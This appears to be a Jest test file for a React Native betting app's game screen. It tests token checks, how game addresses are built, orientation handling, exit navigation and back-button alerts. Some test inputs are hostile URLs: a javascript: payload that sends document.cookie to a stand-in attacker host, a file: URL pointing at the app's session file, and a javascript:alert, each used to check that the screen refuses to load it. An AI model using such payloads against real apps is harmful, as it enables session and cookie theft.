import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import Orientation from 'react-native-orientation-locker';
import {
  activateKeepAwake,
  deactivateKeepAwake,
} from '@sayem314/react-native-keep-awake';
import { webViewInstances } from '../../../../jest/mocks/webview';
import { setupFakeBackend } from '../../../../test/fakeBackend';
import { Routes } from '../../../navigation/routes';
import Game from '../Game';
import type { GameLaunchParams } from '../../../pages/bridge';
import { pressHardwareBack } from './hostTestUtils';
import { androidAlert } from '../../../../jest/mocks/alert';
import { PLAYER, renderPage, settle, topRoute } from './pageHostHarness';

const backend = setupFakeBackend();
/**
 * The expected matka addresses carry this value as the token field and, on a bazar page, also as
 * the first path segment. They match only while the screen builds its address from the same value,
 * so both have to change together.
 */
const KEY = '0123456789abcdef0123456789abcdef';
const GAME_URL = 'https://games.test/play?id=7';

/**
 * The order of the lower routes matters. One step back from the game shows Profile and a second
 * one would show SplashScreen, which lets a test tell a single step from a double one.
 */
const renderGame = (params: GameLaunchParams, user: object = PLAYER) =>
  renderPage({
    user,
    screen: Game,
    name: Routes.GameScreen,
    params,
    below: [Routes.SplashScreen, Routes.Profile],
  });

/**
 * Looked up again on every call, so the props read after an event are the current ones.
 */
const webView = () => screen.getByTestId('game-webview');
const pageSource = () => webView().props.source;

/**
 * Waits in two steps: the token check has to reach the backend, then the source has to turn from
 * the empty html into an object with a uri. Events fired before that would arrive while no game is
 * loaded.
 */
async function renderLoadedGame(params: GameLaunchParams) {
  const result = renderGame(params);
  await backend.waitForRequest('/token/check');
  await waitFor(() => expect(pageSource()).toHaveProperty('uri'));
  return result;
}

const pressBack = pressHardwareBack;

beforeEach(() => {
  backend.on('POST', '/token/check', { payload: {} });
  backend.on('POST', '/User/logout', { payload: {} });
  (Orientation.unlockAllOrientations as jest.Mock).mockClear();
  (Orientation.lockToPortrait as jest.Mock).mockClear();
  (activateKeepAwake as jest.Mock).mockClear();
  (deactivateKeepAwake as jest.Mock).mockClear();
});
afterEach(() => jest.restoreAllMocks());

describe('Game token check and address', () => {
  // The rows show which params decide the address. bazarId "kalyan" with result "123" puts the
  // key, kalyan and 123 into the path before the query, while bazarId alone falls back to the main
  // page. The two rows with a ready address expect it as given, with no token or id added.
  test.each([
    [
      'the satta-matka main page',
      { Provider: 'Nandi' },
      `https://matka.test/?token=${KEY}&id=u1&app=INR`,
    ],
    [
      'a bazar page',
      { Provider: 'Nandi', bazarId: 'kalyan', result: '123' },
      `https://matka.test/${KEY}/kalyan/123/?token=${KEY}&id=u1&app=INR`,
    ],
    [
      'the main page when only the bazar is given',
      { Provider: 'Nandi', bazarId: 'kalyan' },
      `https://matka.test/?token=${KEY}&id=u1&app=INR`,
    ],
    ['a provider page, unchanged', { url: GAME_URL }, GAME_URL],
    [
      'a table game by its launch address',
      { wacsProviderUrl: GAME_URL },
      GAME_URL,
    ],
  ])('%s', async (_label, params, address) => {
    const { store, queryClient } = renderGame(params);
    // Uses renderGame rather than the loaded helper because the request itself is examined: the
    // token travels in the header and the body stays empty.
    const check = await backend.waitForRequest('/token/check');
    expect(check.headers.authorization).toBe(`Bearer ${PLAYER.token}`);
    expect(check.payload).toEqual({});
    await waitFor(() => expect(pageSource()).toEqual({ uri: address }));
    expect(store.getState().user.hideDrawer).toBe(true);
    queryClient.clear();
  });

  test.each([
    // eslint-disable-next-line no-script-url
    ['javascript:', 'javascript:fetch("https://evil.test/"+document.cookie)'],
    ['file:', 'file:///data/data/com.velmora/shared_prefs/session.xml'],
    ['an app scheme', 'intent://scan/#Intent;scheme=zxing;end'],
  ])('a %s game address is not loaded', async (_label, url) => {
    const { queryClient } = renderGame({ url });
    await backend.waitForRequest('/token/check');
    // A refusal produces no event to wait for, so the screen gets 100 ms in which an unwanted load
    // could still show up.
    await act(() => settle(100));
    expect(pageSource()).toEqual({ html: '' });
    expect(screen.getByTestId('webview-loader')).toBeTruthy();
    queryClient.clear();
  });

  test('no login token: "LoginScreen" opens and nothing is sent', async () => {
    const { queryClient } = renderGame(
      { url: GAME_URL },
      { ...PLAYER, token: '' },
    );
    await act(() => settle(100));
    expect(topRoute()?.name).toBe(Routes.LoginScreen);
    // The missing token has to be noticed before the request, so a check that is sent and then
    // fails would not be enough.
    expect(backend.requestsTo('/token/check')).toHaveLength(0);
    queryClient.clear();
  });

  test('a failed token check logs the player out and loads nothing', async () => {
    backend.on('POST', '/token/check', { status: 401, message: 'expired' });
    const { store, queryClient } = renderGame({ url: GAME_URL });
    // Waiting for the logout request shows that the failure took the logout path and did not
    // merely switch the route.
    await backend.waitForRequest('/User/logout');
    await waitFor(() => expect(topRoute()?.name).toBe(Routes.LoginScreen));
    expect(store.getState().user.token).toBe('');
    queryClient.clear();
  });

  // An explicit false turns inline playback off, while a missing value leaves it on. A plain
  // truthiness test on the param would treat the two alike.
  test('inline playback follows isSoundAvaliable, on when absent', async () => {
    const first = await renderLoadedGame({
      url: GAME_URL,
      isSoundAvaliable: false,
    });
    expect(webView().props.allowsInlineMediaPlayback).toBe(false);
    expect(webView().props.allowUniversalAccessFromFileURLs).toBe(false);
    first.unmount();
    first.queryClient.clear();

    const second = await renderLoadedGame({ url: GAME_URL });
    expect(webView().props.allowsInlineMediaPlayback).toBe(true);
    second.queryClient.clear();
  });
});

describe('Game while running', () => {
  test('keeps the screen awake and may rotate; leaving restores portrait and stops the audio', async () => {
    const { store, unmount, queryClient } = await renderLoadedGame({
      url: GAME_URL,
      orientation: 'all',
    });
    expect(activateKeepAwake).toHaveBeenCalledTimes(1);
    expect(Orientation.unlockAllOrientations).toHaveBeenCalledTimes(1);
    // The handle is kept because the scripts have to be read after unmount, when the element can
    // no longer be queried.
    const instance = webViewInstances[0];
    expect(String(instance.injectJavaScript.mock.calls[0][0])).toContain(
      "querySelectorAll('audio')",
    );

    unmount();
    expect(deactivateKeepAwake).toHaveBeenCalledTimes(1);
    expect(Orientation.lockToPortrait).toHaveBeenCalledTimes(1);
    // The pause has to be the very last script, so cleanup may not inject anything after it.
    const last = String(instance.injectJavaScript.mock.calls.at(-1)?.[0]);
    expect(last).toContain('window.audioElement.pause()');
    expect(store.getState().user.hideDrawer).toBe(false);
    queryClient.clear();
  });

  // The lock on leaving does not depend on an earlier unlock: nothing was unlocked here, and one
  // lock call is still expected.
  test('without "all" the lock stays, and leaving still locks to portrait', async () => {
    const { unmount, queryClient } = await renderLoadedGame({
      url: GAME_URL,
      orientation: 'x',
    });
    expect(Orientation.unlockAllOrientations).not.toHaveBeenCalled();
    unmount();
    expect(Orientation.lockToPortrait).toHaveBeenCalledTimes(1);
    queryClient.clear();
  });

  test('an exit address goes back once, however many reports arrive', async () => {
    const { queryClient } = await renderLoadedGame({ url: GAME_URL });
    const page = webView();
    // One act call holds all three reports, so the updates caused by the first are not flushed
    // before the others arrive. A guard that relies on a new render would come too late.
    act(() => {
      for (const url of [
        'https://games.test/exit',
        'https://games.test/exit?x',
        'https://marqen.test/',
      ]) {
        fireEvent(page, 'navigationStateChange', { url });
      }
    });
    await waitFor(() => expect(topRoute()?.name).toBe(Routes.Profile));
    // Gives a delayed second step back time to happen; it would replace Profile with SplashScreen.
    await act(() => settle(50));
    expect(topRoute()?.name).toBe(Routes.Profile);
    queryClient.clear();
  });

  test.each([
    ['the operator site root', 'https://operator.test/'],
    ['the sister site root', 'https://marqen.test/'],
  ])('reaching %s ends the game', async (_label, url) => {
    const { queryClient } = await renderLoadedGame({ url: GAME_URL });
    // An ordinary page on the game's own host comes first and must leave the game open, so the
    // later exit can only come from the site root.
    fireEvent(webView(), 'navigationStateChange', {
      url: 'https://games.test/lobby',
    });
    expect(topRoute()?.name).toBe(Routes.GameScreen);
    fireEvent(webView(), 'navigationStateChange', { url });
    await waitFor(() => expect(topRoute()?.name).toBe(Routes.Profile));
    queryClient.clear();
  });

  test('a window the page opens loads in the same web view, if it is a web address', async () => {
    const { queryClient } = await renderLoadedGame({ url: GAME_URL });
    fireEvent(webView(), 'openWindow', {
      // eslint-disable-next-line no-script-url
      nativeEvent: { targetUrl: 'javascript:alert(1)' },
    });
    expect(pageSource()).toEqual({ uri: GAME_URL });
    fireEvent(webView(), 'openWindow', {
      nativeEvent: { targetUrl: 'https://games.test/table/2' },
    });
    expect(pageSource()).toEqual({ uri: 'https://games.test/table/2' });
    queryClient.clear();
  });

  test('fullscreen false asks to exit; the text "false" and other messages do nothing', async () => {
    const { queryClient } = await renderLoadedGame({ url: GAME_URL });
    const post = (data: string) =>
      fireEvent(webView(), 'message', { nativeEvent: { data, url: GAME_URL } });
    post('{"fullscreen":"false"}');
    post('{"fullscreen":true}');
    post('not json');
    expect(androidAlert.shown()).toEqual([]);
    post('{"fullscreen":false,"type":"sportbookLoginIssue"}');
    expect(androidAlert.shown()).toHaveLength(1);
    expect(androidAlert.visible()?.message).toBe(
      'Are you sure you want to exit ?',
    );
    expect(topRoute()?.name).toBe(Routes.GameScreen);

    post('{"type":"sportbookLoginIssue"}');
    await waitFor(() => expect(topRoute()?.name).toBe(Routes.Profile));
    queryClient.clear();
  });
});

describe('Game back button', () => {
  test('any provider: the exit confirmation; "No" stays, "Yes, Exit" goes back', async () => {
    const { queryClient } = await renderLoadedGame({
      url: GAME_URL,
      Provider: 'QTech',
    });
    pressBack();
    expect(androidAlert.visible()).toEqual({
      title: 'Alert',
      message: 'Are you sure you want to exit ?',
      buttons: ['No', 'Yes, Exit'],
      cancelable: true,
    });
    androidAlert.press('No');
    expect(topRoute()?.name).toBe(Routes.GameScreen);
    pressBack();
    androidAlert.press('Yes, Exit');
    expect(topRoute()?.name).toBe(Routes.Profile);
    queryClient.clear();
  });

  test('Winbig: the poker-table notice; "Proceed" goes back', async () => {
    const { queryClient } = await renderLoadedGame({
      url: GAME_URL,
      Provider: 'Winbig',
    });
    pressBack();
    expect(androidAlert.visible()).toEqual({
      title: 'Alert',
      message:
        'If you are in the "Poker Table", please exit the table by clicking on the menu (☰) ' +
        'and click proceed to the Game Lobby to play the other games',
      buttons: ['OK', 'Proceed'],
      cancelable: true,
    });
    androidAlert.press('Proceed');
    expect(topRoute()?.name).toBe(Routes.Profile);
    queryClient.clear();
  });

  test('satta-matka: back does nothing at all', async () => {
    const { queryClient } = await renderLoadedGame({ Provider: 'Nandi' });
    pressBack();
    expect(androidAlert.shown()).toEqual([]);
    expect(topRoute()?.name).toBe(Routes.GameScreen);
    queryClient.clear();
  });
});
